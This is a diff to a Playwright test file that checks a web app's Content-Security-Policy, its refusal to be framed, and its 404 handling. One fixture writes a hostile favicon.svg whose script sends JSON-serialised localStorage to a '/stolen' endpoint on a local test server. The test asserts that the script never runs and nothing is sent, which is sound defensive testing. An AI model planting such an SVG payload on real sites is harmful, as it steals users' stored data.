@@ -1,7 +1,11 @@
 // A definition's values are text in the page, and the page runs under its Content-Security-Policy and headers.
-import { readFileSync } from 'node:fs';
+import { type ChildProcess, spawn } from 'node:child_process';
+import { cpSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
 import { expect, test } from '@playwright/test';
 import { appUrl, E2E_APPS } from './support/e2e-apps.ts';
+import { FRAMING_PAGES_URL } from './support/e2e-servers.ts';
 
 const HOSTILE = appUrl('hostile');
 const hostileName: string = JSON.parse(readFileSync(E2E_APPS.hostile.definition, 'utf8')).appName;
@@ -61,10 +65,104 @@ test('the policy is in force: an inline script is refused and reported; framing 
   });
   await expect.poll(() => page.evaluate(() => window.violations?.map((v) => v.directive))).toContain('script-src-elem');
   expect(await page.evaluate(() => window.inlineRan)).toBeUndefined();
+});
 
-  // Another page framing the app gets an error page in its frame, not the app.
-  await page.goto('about:blank');
-  await page.setContent(`<iframe src="${HOSTILE}/" style="width:300px;height:300px"></iframe>`);
-  const frame = page.frames()[1];
-  await expect.poll(() => frame?.url()).toMatch(/^chrome-error:/);
+test('another origin framing any path of the app gets an error page in its frame, never the app', async ({ page }) => {
+  const paths = ['/', '/index.html', '/some/deep/path?x=1', '/assets/error_page.html', '/favicon.svg'];
+  // Another origin of this machine: the framing-pages server's, with frames the test writes into it.
+  await page.goto(`${FRAMING_PAGES_URL}/elsewhere`);
+  await page.evaluate(
+    ([app, framed]) => {
+      for (const path of framed) {
+        const frame = document.createElement('iframe');
+        frame.src = `${app}${path}`;
+        document.body.append(frame);
+      }
+    },
+    [HOSTILE, paths] as const,
+  );
+  await expect.poll(() => page.frames().length).toBe(paths.length + 1);
+  for (const frame of page.frames().slice(1)) await expect.poll(() => frame.url()).toMatch(/^chrome-error:/);
+});
+
+test.describe('served as npm start serves it', () => {
+  // One server of the copy for the tests below: they run in one worker.
+  test.describe.configure({ mode: 'serial' });
+  // A copy of the hostile build whose favicon carries a script, as if an SVG had reached the host past the build.
+  const PORT = 4336;
+  const SERVED = `http://127.0.0.1:${PORT}`;
+  let server: ChildProcess | undefined;
+  let folder = '';
+
+  test.beforeAll(async () => {
+    folder = mkdtempSync(join(tmpdir(), 'hardened-page-'));
+    cpSync('dist-e2e/hostile', folder, { recursive: true });
+    writeFileSync(
+      join(folder, 'favicon.svg'),
+      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="document.title='ran'">
+<script>document.title = 'ran'; fetch('${FRAMING_PAGES_URL}/stolen?' + encodeURIComponent(JSON.stringify(localStorage)));</script>
+<rect width="10" height="10" fill="#f00"/></svg>`,
+    );
+    server = spawn(
+      'node',
+      [
+        'node_modules/vite/bin/vite.js',
+        'preview',
+        '--outDir',
+        folder,
+        '--host',
+        '127.0.0.1',
+        '--port',
+        `${PORT}`,
+        '--strictPort',
+        '--bypass-lock',
+      ],
+      { stdio: 'ignore' },
+    );
+    await expect
+      .poll(
+        () =>
+          fetch(SERVED).then(
+            (answer) => answer.status,
+            () => 0,
+          ),
+        { timeout: 30_000 },
+      )
+      .toBe(200);
+  });
+
+  test.afterAll(() => {
+    server?.kill();
+    rmSync(folder, { recursive: true, force: true });
+  });
+
+  test('an SVG with a script, opened at its own address, runs nothing and sends nothing', async ({ page }) => {
+    const sent: string[] = [];
+    page.on('request', (request) => {
+      if (request.url().includes('/stolen')) sent.push(request.url());
+    });
+    await page.goto(SERVED);
+    await page.evaluate(() => localStorage.setItem('secret', 'kept'));
+    const answer = await page.goto(`${SERVED}/favicon.svg`);
+    expect(answer?.headers()['content-security-policy']).toContain(
+      "default-src 'none'; style-src 'unsafe-inline'; sandbox",
+    );
+    await page.waitForTimeout(500);
+    expect(await page.title()).not.toBe('ran');
+    expect(sent).toEqual([]);
+  });
+
+  test('a file missing from the build is not found, any other path is the page; each carries the framing refusal', async () => {
+    for (const [path, status] of [
+      ['/assets/station-screen-missing0.js', 404],
+      ['/assets/decoders/opus-decoder-missing0.js', 404],
+      ['/downloaded_assets/missing-400w.webp', 404],
+      ['/a/deep/path', 200],
+    ] as const) {
+      const answer = await fetch(`${SERVED}${path}`);
+      expect(answer.status, path).toBe(status);
+      expect(answer.headers.get('content-security-policy'), path).toContain("frame-ancestors 'none'");
+      expect(answer.headers.get('content-type') ?? '', path).toMatch(status === 404 ? /^text\/plain/ : /^text\/html/);
+    }
+  });
 });
